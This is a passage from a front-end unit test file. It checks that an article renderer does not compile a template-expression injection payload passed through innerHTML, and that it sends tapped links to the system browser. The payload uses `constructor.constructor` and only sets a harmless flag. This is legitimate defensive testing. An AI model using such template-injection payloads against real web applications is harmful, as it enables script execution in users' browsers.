    // through `constructor.constructor` and set the flag. Markup bound through `innerHTML` is not
    // compiled, so the braces stay as they are.
    const expression = `<p>{{constructor.constructor("window.__pwned='template-expression'")()}}</p>`;
    const { root } = await render(...HOSTILE.map(([, html]) => html), expression);
    expect(window.__pwned).toBeUndefined();
    // Shows that the last block was really rendered; a page that showed nothing would leave the
    // flag undefined as well.
    expect(root.textContent).toContain('{{constructor.constructor(');
  });

  it('hands a tapped link to the system browser instead of following it', async () => {
    // Depends on the first row of `BENIGN` being the paragraph with the link; its address is
    // repeated in the last check.
    const { root, browser } = await render(BENIGN[0][1]);
    const link = root.querySelector('a')!;
    // `bubbles` lets the click reach the directive on the surrounding block, and without
    // `cancelable` a call to `preventDefault` would have no effect and `defaultPrevented` would
    // stay false.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(browser.open).toHaveBeenCalledWith('https://www.zunor.example/Web/politics/archive/41.html');
  });
});
